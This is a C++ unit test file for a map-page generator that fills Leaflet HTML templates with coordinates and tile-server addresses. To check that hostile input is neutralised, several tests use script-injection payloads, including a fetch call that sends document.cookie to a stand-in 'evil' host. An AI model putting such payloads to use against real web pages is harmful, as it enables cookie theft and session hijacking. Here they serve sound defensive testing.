#include "geo/mappage.h"

#include "geo_standin.h"
#include "platform/numberformat.h"
#include "platform/numbertext.h"
#include "platform/privatefolder.h"
#include "testutil.h"

#include <gtest/gtest.h>

#include <optional>
#include <regex>

namespace {

std::string ReadText(const std::filesystem::path& p) {
    const std::vector<uint8_t> bytes = testutil::ReadBytes(p);
    return std::string(bytes.begin(), bytes.end());
}

std::string Template(const char* name) {
    // The templates live in resources/ beside tests/.
    return ReadText((std::filesystem::path(VELLIMAP_TEST_DATA_DIR) / ".." / ".." / "resources" / name)
                        .lexically_normal());
}

std::string Lower(std::string s) {
    for (char& c : s)
        c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
    return s;
}

bool Contains(const std::string& text, const std::string& part) {
    return text.find(part) != std::string::npos;
}

TEST(GetMapServer, TheTableRowsAndTheFallback) {
    struct Case {
        const char* choice;
        double lat;
        double lon;
        const char* serverPart; // a part of the chosen server's address
    };
    const Case cases[] = {
        {"Germany", 50.1109221, 8.6821267, "openstreetmap.de"},
        {"Russia", 55.755826, 37.6173, "openstreetmap.ru"},
        {"London", 51.5569879, -0.1411791, "openstreetmap.org"},
        {"Hungary", 47.497912, 19.040235, "openstreetmap"},
        {"Taiwan", 25.0329636, 121.5654268, "openstreetmap"},
        {" Holland ", 52.3702157, 4.8951679, "openstreetmap"},
        {"Norway", 59.9138688, 10.7522454, "openstreetmap"},
        {"USA", 40.71427, -74.00597, "openstreetmap"},
        {"France", 48.856614, 2.3522219, "openstreetmap.fr"},
        {"holland", 40.71427, -74.00597, "openstreetmap"}, // case matters
        {"Spain", 40.71427, -74.00597, "openstreetmap"},
        {"", 40.71427, -74.00597, "openstreetmap"},
    };
    const std::string usa = geo::getmapserver("USA").server;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.choice);
        const geo::MapServer m = geo::getmapserver(c.choice);
        EXPECT_DOUBLE_EQ(m.nlat, c.lat);
        EXPECT_DOUBLE_EQ(m.nlong, c.lon);
        EXPECT_TRUE(Contains(m.server, c.serverPart)) << m.server;
        EXPECT_EQ(m.server.rfind("https://", 0), 0u) << m.server;
        EXPECT_NE(m.server.back(), '/');
    }
    EXPECT_EQ(geo::getmapserver("Spain").server, usa);
}

TEST(GetMapServer, TheEnvironmentCanNameAnotherTileServer) {
    {
        standin::ScopedEnv env("VELLIMAP_TILE_SERVER", "http://127.0.0.1:8080/tiles/");
        EXPECT_EQ(geo::getmapserver("Norway").server, "http://127.0.0.1:8080/tiles");
        EXPECT_DOUBLE_EQ(geo::getmapserver("Norway").nlat, 59.9138688);
    }
    for (const char* bad : {"127.0.0.1:8080", "http://x/');alert(1);//", "javascript:alert(1)"}) {
        standin::ScopedEnv env("VELLIMAP_TILE_SERVER", bad);
        EXPECT_EQ(geo::getmapserver("France").server.rfind("https://tile.openstreetmap.fr", 0), 0u) << bad;
    }
}

TEST(MapPageText, CleaningZoomAndFileAddresses) {
    EXPECT_EQ(geo::CleanCoordinate(" 48,8566 "), "48.8566");
    EXPECT_EQ(geo::CleanCoordinate("\t-0,12\r\n"), "-0.12");
    EXPECT_EQ(geo::EffectiveZoom(""), "14");
    EXPECT_EQ(geo::EffectiveZoom("   "), "14");
    EXPECT_EQ(geo::EffectiveZoom("17"), "17");
    EXPECT_EQ(geo::ProgramFileUrl("/opt/Velli map/", "leaflet.css"), "file:///opt/Velli map/leaflet.css");
    EXPECT_EQ(geo::ProgramFileUrl("C:\\Program Files\\Vellimap\\", "leaflet.js"),
              "file:///C:/Program Files/Vellimap/leaflet.js");
    EXPECT_EQ(geo::ProgramFileUrl("/tmp/a\"b#c%/", "leaflet.js"), "file:///tmp/a%22b%23c%25/leaflet.js");
    EXPECT_EQ(geo::ReplaceAllNoCase("<CSS> x <css> <Css>", "<css>", "y"), "y x y y");
}

TEST(MapPosition, LongitudesPastTheAntimeridianComeBackIntoRange) {
    struct Case {
        const char* lat;
        const char* lon;
        bool taken;
        double wantLat, wantLon;
        const char* wantLonText;
    };
    const Case cases[] = {
        // In range: the page's texts and numbers as they are, to the last digit.
        {"48.858370099999995", "2.294481000000001", true, 48.858370099999995, 2.294481000000001, "2.294481000000001"},
        {"-90", "-180", true, -90, -180, "-180"},
        // Just east and west of the antimeridian, and further round the globe.
        {"10", "180.0075", true, 10, -179.9925, nullptr},
        {"10", "180", true, 10, -180, "-180"},
        {"10", "-180.25", true, 10, 179.75, "179.75"},
        {"10", "540.5", true, 10, -179.5, "-179.5"},
        {"10", "-719.5", true, 10, 0.5, "0.5"},
        // Off the globe north or south, or no numbers: not taken.
        {"90.5", "0", false, 0, 0, nullptr},
        {"-91", "0", false, 0, 0, nullptr},
        {"NaN", "0", false, 0, 0, nullptr},
        {"1", "Infinity", false, 0, 0, nullptr},
        {"1", "", false, 0, 0, nullptr},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(c.lat) + " " + c.lon);
        const std::optional<geo::MapPosition> p = geo::ReadMapPosition(c.lat, c.lon);
        ASSERT_EQ(p.has_value(), c.taken);
        if (!p) continue;
        EXPECT_EQ(p->lat, c.wantLat);
        EXPECT_NEAR(p->lon, c.wantLon, 1e-9);
        EXPECT_GE(p->lon, -180);
        EXPECT_LT(p->lon, 180);
        EXPECT_EQ(p->latText, c.lat);
        if (c.wantLonText) {
            EXPECT_EQ(p->lonText, c.wantLonText);
        }
        EXPECT_EQ(platform::ReadFloat(p->lonText, platform::NumberStyle::Invariant), p->lon);
    }
    EXPECT_EQ(geo::WrapLongitude(179.99999999999997), 179.99999999999997);
    EXPECT_EQ(geo::WrapLongitude(-1e-300), -1e-300);
}

TEST(PositionPage, FillsEveryPlaceholderOfTheTemplate) {
    const std::string tmpl = Template("mapcode.html");
    ASSERT_FALSE(tmpl.empty());
    geo::PositionPage page;
    page.appPath = "/opt/Velli map/";
    page.server = geo::getmapserver("France").server;
    page.lat = "48,8566";
    page.lon = " 2,3522 ";
    page.zoom = geo::EffectiveZoom("17");
    page.width = 640;
    page.height = 480;
    const std::string html = geo::FillPositionPage(tmpl, page);

    EXPECT_TRUE(Contains(html, "var lat = 48.8566;")) << html;
    EXPECT_TRUE(Contains(html, "var long = 2.3522;"));
    EXPECT_TRUE(Contains(html, "var currentzoom = 17;"));
    EXPECT_TRUE(Contains(html, "href=\"file:///opt/Velli map/leaflet.css\""));
    EXPECT_TRUE(Contains(html, "src=\"file:///opt/Velli map/leaflet.js\""));
    EXPECT_TRUE(Contains(html, "'https://tile.openstreetmap.fr/osmfr/{z}/{x}/{y}.png'"));
    for (const char* id : {"nowlat", "nowlong", "dzoom"})
        EXPECT_TRUE(Contains(html, std::string("<input type=\"hidden\" id=\"") + id + "\" value=\"\">"))
            << id;
    const std::string lower = Lower(html);
    for (const char* p : {"<css>", "<leaflet>", "<vlat>", "<vlong>", "<server>", "<zoom>", "<w>", "<h>"})
        EXPECT_FALSE(Contains(lower, p)) << p << " left in the page";
}

TEST(PositionPage, SizeAndCaseOfPlaceholders) {
    geo::PositionPage page;
    page.lat = "1";
    page.lon = "2";
    page.zoom = "3";
    page.server = "https://s";
    page.width = 800;
    page.height = 600;
    EXPECT_EQ(geo::FillPositionPage("<W>x<h> <VLAT>,<vLong> z<Zoom> <SERVER>", page),
              "800x600 1,2 z3 https://s");
}

TEST(PositionPage, TypedTextNeverReachesTheScript) {
    const std::string tmpl = Template("mapcode.html");
    geo::PositionPage page;
    page.appPath = "/opt/v/";
    page.server = geo::getmapserver("USA").server;
    page.lat = "1; fetch('http://evil/'+document.cookie)//";
    page.lon = "</script><script>alert(1)</script>";
    page.zoom = "14);alert(2";
    const std::string html = geo::FillPositionPage(tmpl, page);
    EXPECT_TRUE(Contains(html, "var lat = NaN;"));
    EXPECT_TRUE(Contains(html, "var long = NaN;"));
    EXPECT_TRUE(Contains(html, "var currentzoom = 14;"));
    EXPECT_FALSE(Contains(html, "evil"));
    EXPECT_FALSE(Contains(html, "alert"));

    // Numbers in every form a user or the page writes them pass unchanged.
    for (const char* n : {"-33.8688", "+12", "0.5", ".5", "7.", "1e-3", "200"}) {
        page.lat = n;
        EXPECT_TRUE(
            Contains(geo::FillPositionPage("var lat = <vlat>;", page), std::string("var lat = ") + n + ";"))
            << n;
    }
}

TEST(DefaultPage, CentreUsesPointDecimalsInEveryLocale) {
    const std::string tmpl = Template("nogeocode.html");
    ASSERT_FALSE(tmpl.empty());
    platform::ScopedNumberFormat comma({',', '.'});
    const geo::MapServer usa = geo::getmapserver("USA");
    std::string html = geo::FillDefaultPage(tmpl, "/opt/v/", usa.server, usa.nlat, usa.nlong);
    EXPECT_TRUE(Contains(html, "var lat = 40.71427;")) << html;
    EXPECT_TRUE(Contains(html, "var long = -74.00597;"));
    EXPECT_TRUE(Contains(html, "map.setView([lat, long], 3);"));
    EXPECT_FALSE(Contains(html, "dzoom"));

    const geo::MapServer norway = geo::getmapserver("Norway");
    html = geo::FillDefaultPage(tmpl, "/opt/v/", norway.server, norway.nlat, norway.nlong);
    EXPECT_TRUE(Contains(html, "var lat = 59.9138688;"));
    EXPECT_TRUE(Contains(html, "var long = 10.7522454;"));
    EXPECT_TRUE(Contains(html, "'" + norway.server + "/{z}/{x}/{y}.png'"));
    const std::string lower = Lower(html);
    for (const char* p : {"<css>", "<leaflet>", "<server>", "<nlat>", "<nlong>"})
        EXPECT_FALSE(Contains(lower, p)) << p << " left in the page";
}

// A folder whose name no ANSI code page holds.
std::filesystem::path NonAsciiFolder(const std::filesystem::path& in) {
    const auto folder = in / testutil::NonAsciiName();
    std::filesystem::create_directory(folder);
    return folder;
}

// The entries of a folder, a private folder's lock file aside.
std::ptrdiff_t EntriesBesidesTheLock(const std::filesystem::path& dir) {
    std::ptrdiff_t n = 0;
    for (const auto& e : std::filesystem::directory_iterator(dir))
        if (e.path().filename() != platform::PrivateFolder::kLockName) ++n;
    return n;
}

TEST(PageFile, WritesPHtmlWithCrLfLinesAndReplacesIt) {
    const platform::PrivateFolder folder("vellimap-page-");
    testutil::TempDir temp;
    for (const auto& dir : {folder.path(), NonAsciiFolder(temp.path())}) {
        SCOPED_TRACE(testutil::PathText(dir));
        const auto path = geo::WritePageFile(dir, "<html>\n<body>\r\n\xC3\xBC</body>\r</html>");
        EXPECT_EQ(path, dir / "p.html");
        EXPECT_EQ(ReadText(path), "<html>\r\n<body>\r\n\xC3\xBC</body>\r\n</html>\r\n");
        geo::WritePageFile(dir, "second\n");
        EXPECT_EQ(ReadText(path), "second\r\n");
        // The page alone: no file of the write stays behind.
        EXPECT_EQ(EntriesBesidesTheLock(dir), 1);
    }
}

TEST(PageFile, AnUnwritableFolderRaises) {
    EXPECT_THROW(geo::WritePageFile("/nonexistent-folder/for/sure", "x"), geo::MapPageError);
    // A folder standing under the page's name, in a folder whose name no ANSI
    // code page holds: the error names it in full.
    testutil::TempDir temp;
    const auto dir = NonAsciiFolder(temp.path());
    std::filesystem::create_directory(dir / "p.html");
    try {
        geo::WritePageFile(dir, "x");
        ADD_FAILURE() << "a folder was replaced by the page";
    } catch (const geo::MapPageError& e) {
        EXPECT_EQ(std::string(e.what()), "Cannot write the map page " + testutil::PathText(dir / "p.html"));
    }
    EXPECT_TRUE(std::filesystem::is_directory(dir / "p.html"));
    EXPECT_EQ(std::distance(std::filesystem::directory_iterator(dir), {}), 1);
}

} // namespace
